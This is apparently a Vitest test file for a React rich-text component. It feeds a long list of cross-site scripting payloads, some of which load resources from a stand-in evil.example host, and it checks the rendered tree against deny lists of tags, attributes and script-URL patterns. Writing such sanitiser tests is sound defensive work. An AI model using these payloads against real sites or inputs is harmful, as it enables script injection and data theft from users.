// Hostile question texts: whatever the backend sends, nothing may run, load from a forbidden
// address or escape the text column.
import { render } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { RichContent } from './rich_content.tsx';

/**
 * Carries both an onload handler and a script element, and goes into the payloads percent-encoded,
 * raw and as Base64. It declares the SVG namespace because an SVG loaded from a data address is
 * parsed as XML, where a root without it is no drawing at all.
 */
const svgScript =
  "<svg xmlns='http://www.w3.org/2000/svg' onload='__xss()'><script>__xss()</script><rect/></svg>";

/** [name, question text]; every payload calls window.__xss if it ever runs. */
const INJECTION_PAYLOADS: [string, string][] = [
  ['script tag', '<script>__xss()</script><b>x</b>'],
  ['external script, upper case', '<SCRIPT SRC=https://evil.example/x.js></SCRIPT><b>x</b>'],
  ['img onerror', '<img src=x onerror="__xss()">'],
  ['img onerror, mixed case', '<ImG sRc=x OnErRoR=__xss()>'],
  [
    'img onload on an allowed address',
    '<img src="https://cdn.example/a.png" style="max-height:20px" onload="__xss()">',
  ],
  [
    'attribute break-out through alt',
    '<img src="https://cdn.example/a.png" alt="&quot; onerror=&quot;__xss()">',
  ],
  ['tag hidden in an attribute value', '<span title="</span><img src=x onerror=__xss()>">t</span>'],
  ['unquoted handler', '<div><img src=x:y onerror=__xss()//>'],
  ['javascript: src', '<img src="javascript:__xss()">'],
  ['javascript: src, mixed case', '<img src="JaVaScRiPt:__xss()">'],
  ['javascript: src behind blanks', '<img src="  javascript:__xss()">'],
  [
    'entity-encoded javascript: src',
    '<img src="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss()">',
  ],
  ['javascript: src with an encoded tab', '<img src="jav&#x09;ascript:__xss()">'],
  ['vbscript: src', '<img src="vbscript:msgbox(1)">'],
  ['data:text/html src', `<img src="data:text/html;base64,${btoa('<script>__xss()</script>')}">`],
  ['raw data:text/html src', '<img src="data:text/html,<script>__xss()</script>">'],
  ['srcset', '<img srcset="javascript:__xss() 1x" src="https://cdn.example/a.png">'],
  ['plain http picture', '<img src="http://evil.example/track.png">'],
  ['file: picture', '<img src="file:///data/data/app/secrets.xml">'],
  ['svg onload', '<svg onload="__xss()"><rect/></svg>'],
  ['svg script', '<svg><script>__xss()</script><rect/></svg>'],
  [
    'svg foreignObject',
    '<svg><foreignObject><iframe src="javascript:__xss()"></iframe><img src=x onerror=__xss()></foreignObject></svg>',
  ],
  ['svg link', '<svg><a href="javascript:__xss()"><text>t</text></a></svg>'],
  ['svg animation handler', '<svg><animate onbegin="__xss()" attributeName="x" dur="1s"/></svg>'],
  ['svg set of a handler', '<svg><set attributeName="onload" to="__xss()"/></svg>'],
  [
    'svg use of a data document',
    `<svg><use href="data:image/svg+xml,${encodeURIComponent(svgScript)}#x"/></svg>`,
  ],
  ['svg style import', '<svg><style>@import url(https://evil.example/x.css);</style><rect/></svg>'],
  ['svg data: img', `<img src="data:image/svg+xml,${encodeURIComponent(svgScript)}">`],
  ['svg data: img, raw markup', `<img src="data:image/svg+xml,${svgScript.replaceAll("'", '&#39;')}">`],
  ['svg Base64 img', `<img src="data:image/svg+xml;base64,${btoa(svgScript)}">`],
  ['iframe', '<b>x</b><iframe src="javascript:__xss()"></iframe>'],
  ['object and embed', '<b>x</b><object data="javascript:__xss()"></object><embed src="javascript:__xss()">'],
  ['style url(javascript:)', '<div style="background:url(javascript:__xss())">x</div>'],
  [
    'style tracking picture',
    '<span style="background-image:url(https://evil.example/t.png);color:red">x</span>',
  ],
  ['style overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">overlay</div>'],
  ['style expression', '<p style="color:expression(__xss())">x</p>'],
  ['style element', '<b>x</b><style>*{background:url(javascript:__xss())}</style>'],
  ['meta refresh', '<b>x</b><meta http-equiv="refresh" content="0;url=javascript:__xss()">'],
  [
    'form action',
    '<b>x</b><form action="javascript:__xss()"><button formaction="javascript:__xss()">go</button></form>',
  ],
  ['link', '<a href="javascript:__xss()">link</a><b>x</b>'],
  [
    'stylesheet link and base',
    '<b>x</b><link rel="stylesheet" href="https://evil.example/x.css"><base href="//evil.example/">',
  ],
  [
    'event handlers on allowed tags',
    '<p onclick="__xss()" onmouseover="__xss()">x</p><td onpointerdown="__xss()">y</td>',
  ],
  [
    'legacy background attribute',
    '<table background="javascript:__xss()"><tr><td background="javascript:__xss()">x</td></tr></table>',
  ],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=__xss()>">'],
  ['math mXSS', '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>'],
  ['escaped script stays text', '<div>&lt;script&gt;__xss()&lt;/script&gt;</div>'],
  ['placeholder spoofing', '<div data-svg-block="0" id="x" class="y">x</div><svg data-svg-block="9"></svg>'],
];

/**
 * Joined into one selector list, so a single querySelector finds the first element of any of these
 * kinds. Neither svg nor img is listed, since the app's icons and allowed pictures use them; both
 * get their own checks at the end of the test.
 */
const FORBIDDEN = [
  'script',
  'iframe',
  'object',
  'embed',
  'form',
  'input',
  'meta',
  'link',
  'base',
  'style',
  'a',
  'noscript',
  'math',
  'foreignObject',
  'use',
  'animate',
  'set',
  'image',
].join(',');

/**
 * Attributes that must not appear on any element, whatever their value. The src attribute is
 * absent because allowed pictures need it; its address goes through isAllowedPicture instead.
 */
const FORBIDDEN_ATTRS = new Set([
  'srcset',
  'href',
  'xlink:href',
  'action',
  'formaction',
  'http-equiv',
  'background',
]);

function isAllowedPicture(src: string): boolean {
  if (src.startsWith('data:image/')) return true;
  const url = new URL(src);
  return (
    url.protocol === 'https:' ||
    (url.protocol === 'http:' && ['127.0.0.1', 'localhost'].includes(url.hostname))
  );
}

describe('hostile question text', () => {
  // One spy serves all the payloads and is not cleared here between cases, so the first failing
  // case is the one to look at.
  const hit = vi.fn();
  // The payloads call __xss as a global, so it has to exist before rendering. Without it a handler
  // that did run would only raise a ReferenceError, and the spy would record nothing.
  beforeEach(() => {
    Object.assign(window, { __xss: hit });
  });
  afterEach(() => {
    Reflect.deleteProperty(window, '__xss');
  });

  it.each(INJECTION_PAYLOADS)('%s', (_, text) => {
    // Taken before rendering, because the test environment may already have put elements of its
    // own into the head. Comparing markup catches a style, link, base or meta that ends up there,
    // which the body query would miss.
    const headBefore = document.head.innerHTML;
    render(<RichContent text={text} />);
    // Covers the whole document and not just the render container, so attributes on the html and
    // body elements, or on anything placed elsewhere, are checked too.
    const all = Array.from(document.querySelectorAll('*'));

    // The spy alone proves little: a click or pointer handler stays silent until someone uses it.
    // The checks below therefore look for the means of running code in the finished tree.
    expect(hit).not.toHaveBeenCalled();
    expect(document.head.innerHTML).toBe(headBefore);
    expect(document.body.querySelector(FORBIDDEN)).toBeNull();

    for (const el of all) {
      for (const attr of Array.from(el.attributes)) {
        // Tests the prefix, so handler names need no list. The second argument names the element
        // and attribute in the failure message.
        expect(attr.name.startsWith('on'), `${el.localName}[${attr.name}]`).toBe(false);
        expect(FORBIDDEN_ATTRS.has(attr.name), `${el.localName}[${attr.name}]`).toBe(false);
        // Looks at every attribute and not only src, but not at text nodes: an escaped script may
        // stay visible as text. Percent-encoded markup inside a data address would slip past this
        // pattern, which is why SVG pictures are decoded further down.
        expect(attr.value).not.toMatch(/javascript:|vbscript:|data:text/i);
      }
      const style = el.getAttribute('style') ?? '';
      // An element without a style attribute gives an empty string, which passes.
      expect(style).not.toMatch(/url\(|expression|position|z-index|inset/i);
    }

    // The only live SVG is the app's own icons: plain paths, no backend markup.
    for (const svg of Array.from(document.body.querySelectorAll('svg'))) {
      // Tells the app's icons from a drawing that came with the question, which would lack this
      // attribute.
      expect(svg.getAttribute('focusable')).toBe('false');
      // Only the descendants are listed, not the svg itself, and an icon without children passes
      // because every is true for an empty list.
      expect(Array.from(svg.querySelectorAll('*')).every((c) => c.localName === 'path')).toBe(true);
    }

    for (const img of Array.from(document.body.querySelectorAll('img'))) {
      const src = img.getAttribute('src') ?? '';
      expect(isAllowedPicture(src), src).toBe(true);
      // Drawings keep their own <style> (editors export class-based styles); an SVG shown as an
      // image loads nothing from outside, so an @import there stays inert.
      if (src.startsWith('data:image/svg')) {
        // The markup starts after the first comma, where the media type ends. The check relies on
        // SVG being percent-encoded in the address, since Base64 would come through decoding
        // unchanged and match nothing; malformed encoding throws and fails the test.
        const xml = decodeURIComponent(src.slice(src.indexOf(',') + 1));
        // The blank before "on" keeps ordinary attributes out: contentStyleType= contains "on"
        // followed by letters and an equals sign, but is no handler.
        expect(xml).not.toMatch(/<script|<foreignObject|\son\w+\s*=|javascript:|<use/i);
      }
    }
  });
});
